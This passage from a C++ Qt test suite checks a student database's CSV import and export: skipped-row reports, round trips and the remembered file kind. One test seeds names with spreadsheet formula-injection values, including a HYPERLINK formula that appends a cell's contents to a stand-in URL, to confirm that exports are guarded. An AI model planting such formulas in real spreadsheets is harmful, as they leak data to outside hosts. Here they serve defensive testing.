    RunImport(path, [&](TStudentImportWindow& d) {
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        // Pressed after the write, while the skipped rows are still shown, it opens the save
        // dialog answered above.
        QTest::mouseClick(Button(d, "save_skipped_btn"), Qt::LeftButton);
    });
    // The fixture records each modal's object name, which shows the save dialog came up.
    EXPECT_TRUE(dialogs.modals.contains("import_skipped_dlg"));
    EXPECT_EQ(Students("familiya = 'Omega'"), 1);
    QFile f(report);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    // The report keeps the source's separator, adds a Problem column to the header, and holds just
    // the two skipped rows; the quoted Zhanna;Z comes back as one field.
    const TCsvTable saved = ReadCsv(f.readAll());
    EXPECT_EQ(saved.separator, ';');
    ASSERT_EQ(saved.records.size(), 3);
    EXPECT_EQ(saved.records[0],
              (QStringList{"Last name", "First name", "Year", "Faculty", "Problem"}));
    EXPECT_EQ(saved.records[1], (QStringList{"Ypsilon", "Yulia", "first", "ФФ",
                                             "year \"first\" is not a positive whole number"}));
    EXPECT_EQ(saved.records[2],
              (QStringList{"Zhu", "Zhanna;Z", "2", "Nowhere", "unknown faculty \"Nowhere\""}));

    // Fixed in a spreadsheet: the problems put right, the column left.
    f.close();
    // The report rebuilt with the year and faculty corrected and the Problem column kept. The
    // header passes through the same loop unchanged, since its cells match neither test.
    QByteArray bytes;
    for (const QStringList& r : saved.records) {
        QStringList row = r;
        if (row[2] == "first")
            row[2] = "1";
        if (row[3] == "Nowhere")
            row[3] = "ІФ";
        for (int i = 0; i < row.size(); ++i) {
            if (i)
                bytes += ';';
            // AppendCsvField quotes the field as ';' requires, so Zhanna;Z stays one field.
            AppendCsvField(bytes, row[i], ';');
        }
        EndCsvRecord(bytes);
    }
    // Written under the report's own name, replacing it in place.
    WriteCsv("skipped.csv", bytes);
    dialogs.messages.clear();
    // The Problem column is guessed as not imported, and both corrected rows are now good.
    RunImport(report, [&](TStudentImportWindow& d) {
        EXPECT_EQ(d.MappingBox(4)->currentText(), "(not imported)") << "the problem column";
        EXPECT_EQ(d.Summary()->text(), "Rows: 2. To be written: 2. With problems: 0.");
        QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
    });
    EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();
    EXPECT_EQ(Students("familiya = 'Ypsilon' and kurs = 1 and f_id = 2"), 1);
    EXPECT_EQ(Students("familiya = 'Zhu' and imya = 'Zhanna;Z' and f_id = 3"), 1);
}

TEST_F(Import, WhatTheStudentsGridExportsComesBackUnchanged) {
    Start();
    // The first faculty's students, exported from their grid.
    ASSERT_EQ(main_frm->faculty_dataset->FieldByName("F_ID")->AsInteger(), 1);
    const QString path = folder.FilePath("export.csv");
    // Exports the students grid, that is the first faculty's students, with default options.
    ASSERT_TRUE(main_frm->student_db->Actions().ExportToCsvFile(path));
    // Into the third faculty, from the students grid's context menu: the
    // file has no faculty column, so the rows go where the grid would put
    // them.
    ASSERT_TRUE(main_frm->faculty_dataset->Locate("F_ID", Variant(int32_t(3)), 0));
    const long long before = Students("f_id = 3");
    const long long keyBefore = Generator();
    bool shown = false;
    // The import is opened from the grid's context menu instead of the Program menu, so RunImport
    // is not used and this handler answers both dialogs.
    dialogs.onModal = [&](QDialog& dialog) {
        if (auto* files = qobject_cast<QFileDialog*>(&dialog)) {
            files->selectFile(path);
            dialog.accept();
            return;
        }
        auto* d = dynamic_cast<TStudentImportWindow*>(&dialog);
        ASSERT_TRUE(d);
        shown = true;
        QTest::mouseClick(Button(*d, "choose_file_btn"), Qt::LeftButton);
        // The export's first column holds the key, which the guess leaves unimported, so new keys
        // come from the generator.
        EXPECT_EQ(d->MappingBox(0)->currentText(), "(not imported)") << "the key column";
        EXPECT_EQ(d->findChild<QLabel*>("import_faculty_lbl")->text(),
                  QString::fromUtf8(
                      "No faculty column; every row goes to the faculty: Історичний факультет"));
        QTest::mouseClick(d->ImportButton(), Qt::LeftButton);
        QTest::mouseClick(Button(*d, "close_btn"), Qt::LeftButton);
    };
    TDBGrid* grid = main_frm->student_db;
    QMenu* menu = grid->Actions().ContextMenu();
    QAction* item = menu->findChild<QAction*>("import_students_act");
    ASSERT_TRUE(item);
    EXPECT_EQ(item->text(), "Import students...");
    // Opens the grid's context menu at a point inside the grid.
    grid->Actions().PopUpMenu(grid->mapToGlobal(QPoint(20, 40)));
    ASSERT_SOON(menu->isVisible());
    QTest::mouseClick(menu, Qt::LeftButton, {}, menu->actionGeometry(item).center());
    dialogs.onModal = nullptr;
    ASSERT_TRUE(shown);
    EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();

    // Each student as one line of its fields joined by '|'; coalesce makes a null compare like an
    // empty value.
    const QString columns =
        "coalesce(familiya, '') || '|' || coalesce(imya, '') || '|' || coalesce(otchestvo, '') || "
        "'|' || coalesce(kurs, '') || '|' || coalesce(grupa, '')";
    // isql's output is split into lines, trimmed, stripped of blanks and sorted, so rows compare
    // whatever order the server returns them in.
    const auto rows = [&](int faculty, const QString& extra) {
        QStringList out =
            db.Isql("set heading off; select " + columns +
                    " from student where f_id = " + QString::number(faculty) + extra + ";")
                .split('\n', Qt::SkipEmptyParts);
        for (QString& r : out)
            r = r.trimmed();
        out.removeAll(QString());
        out.sort();
        return out;
    };
    const QStringList exported = rows(1, "");
    ASSERT_FALSE(exported.isEmpty());
    EXPECT_EQ(Students("f_id = 3"), before + exported.size());
    // The rows added to faculty 3 since keyBefore match the first faculty's rows field for field.
    EXPECT_EQ(rows(3, " and s_id > " + QString::number(keyBefore)), exported);
}

// Export to CSV guards the cells a spreadsheet would run as formulas, and
// the import undoes the guard: every student comes back exactly, names that
// begin with an apostrophe of their own included, in the spreadsheet kind
// (a byte-order mark, semicolons) as in the default one. Before the guard
// was undone the names came back with an apostrophe in front.
TEST_F(Import, GuardedCellsOfTheExportComeBackExactly) {
    // Three students of faculty 1 whose texts begin with characters a spreadsheet would run as
    // formulas or with apostrophes of their own, and faculty 9 as an empty target. In SQL a
    // doubled apostrophe stores one, so '''=1' is stored as '=1.
    db.Isql(QString::fromUtf8(
        "insert into student (s_id, familiya, imya, otchestvo, f_id, kurs, grupa) values "
        "(9001, '=HYPERLINK(\"http://x\"&A1,\"Open\")', '-5', '''quoted', 1, 2, '+1');\n"
        "insert into student (s_id, familiya, imya, otchestvo, f_id, kurs, grupa) values "
        "(9002, '''=1', '@SUM(A1)', '''', 1, 3, '-К');\n"
        "insert into student (s_id, familiya, imya, otchestvo, f_id, kurs, grupa) values "
        "(9003, 'O''Brien', '''''', 'x', 1, 1, '''');\n"
        "insert into fakultet values (9, 'Guarded', 'GD');\n"
        "commit;\n"));
    Start();
    const QString columns =
        "coalesce(familiya, '') || '|' || coalesce(imya, '') || '|' || coalesce(otchestvo, '') || "
        "'|' || coalesce(kurs, '') || '|' || coalesce(grupa, '')";
    const auto rows = [&](int faculty, const QString& extra) {
        QStringList out =
            db.Isql("set heading off; select " + columns +
                    " from student where f_id = " + QString::number(faculty) + extra + ";")
                .split('\n', Qt::SkipEmptyParts);
        for (QString& r : out)
            r = r.trimmed();
        out.removeAll(QString());
        out.sort();
        return out;
    };
    const QStringList stored = rows(1, "");
    // The second seeded student read back: the SQL's doubled apostrophes became single ones.
    ASSERT_TRUE(stored.contains(QString::fromUtf8("'=1|@SUM(A1)|'|3|-К")));

    const struct {
        const char* name;
        TCsvWriteOptions options;
        int faculty;
    } cases[] = {
        {"default", {}, 9},
        {"spreadsheet, semicolons", CsvWriteOptions(TCsvFlavour::cfSpreadsheetSemicolons), 9},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(main_frm->faculty_dataset->Locate("F_ID", Variant(int32_t(1)), 0));
        // &c - cases is the case's index, giving guarded-0.csv and guarded-1.csv.
        const QString path = folder.FilePath(QStringLiteral("guarded-%1.csv").arg(&c - cases));
        ASSERT_TRUE(main_frm->student_db->Actions().ExportToCsvFile(path, c.options));
        // The export puts an apostrophe in front of the formula cell.
        EXPECT_TRUE(folder.ReadFile(QFileInfo(path).fileName()).contains("'=HYPERLINK"))
            << "the formula is guarded in the file";
        ASSERT_TRUE(main_frm->faculty_dataset->Locate("F_ID", Variant(int32_t(c.faculty)), 0));
        const long long keyBefore = Generator();
        RunImport(path, [&](TStudentImportWindow& d) {
            EXPECT_TRUE(d.Summary()->text().endsWith("With problems: 0."))
                << d.Summary()->text().toStdString();
            QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
        });
        EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();
        // The new rows equal the stored ones: the guard is removed, and apostrophes that were part
        // of the data are kept.
        EXPECT_EQ(rows(c.faculty, " and s_id > " + QString::number(keyBefore)), stored);
        // A faculty of its own, emptied for the next kind: other tests of the
        // same database bring the first faculty's students in elsewhere.
        db.Isql("delete from student where f_id = 9; commit;");
    }
}

// The kind of file is chosen as the file dialog's type, the spreadsheet
// kind of the locale first, and the choice is offered again next time.
TEST_F(Import, TheExportsKindOfFileIsChosenInItsDialogAndRemembered) {
    Start();
    TDBGrid* grid = main_frm->student_db;
    QStringList offered;
    QString selected;
    int exports = 0;
    // Each export to a new file: the file dialog asks before replacing one.
    const auto file = [&] { return QStringLiteral("chosen%1.csv").arg(exports); };
    // kind is the index of the file type to choose; -1 leaves the dialog's preselection untouched,
    // so the remembered choice can be seen. The offered and preselected types are captured before
    // any choice is made.
    const auto exportAs = [&](int kind) {
        ++exports;
        const QString path = folder.FilePath(file());
        dialogs.onModal = [&, kind, path](QDialog& dialog) {
            auto* files = qobject_cast<QFileDialog*>(&dialog);
            ASSERT_TRUE(files);
            offered = files->nameFilters();
            selected = files->selectedNameFilter();
            if (kind >= 0)
                files->selectNameFilter(offered.value(kind));
            files->selectFile(path);
            dialog.accept();
        };
        // Exports through the grid's own action, which opens the file dialog answered above.
        grid->Actions().ExportToCsv();
        dialogs.onModal = nullptr;
    };
    // Chooses index 2, the plain kind.
    exportAs(2);
    EXPECT_EQ(offered, (QStringList{"CSV for a spreadsheet, separated by semicolons (*.csv)",
                                    "CSV for a spreadsheet, separated by commas (*.csv)",
                                    "Plain CSV for other programs (*.csv)"}));
    // The tests' locale writes numbers with a point: its spreadsheet splits
    // at commas.
    EXPECT_EQ(selected, offered[1]);
    // The plain kind writes no byte-order mark.
    EXPECT_FALSE(folder.ReadFile(file()).startsWith("\xEF\xBB\xBF"));
    // The choice is stored as Kind=plain in the CSV_Export section.
    EXPECT_TRUE(folder.ReadFile("options.ini").contains("[CSV_Export]\nKind=plain\n"));
    exportAs(-1);
    // With nothing chosen, the dialog preselects the kind used last.
    EXPECT_EQ(selected, offered[2]) << "the last choice";
    exportAs(0);
    // The semicolon spreadsheet kind begins with a byte-order mark and separates with semicolons.
    EXPECT_TRUE(folder.ReadFile(file()).startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(folder.ReadFile(file()).contains(";"));
    exportAs(-1);
    // Once again the last choice, now the semicolon kind, is preselected.
    EXPECT_EQ(selected, offered[0]);
}

} // namespace
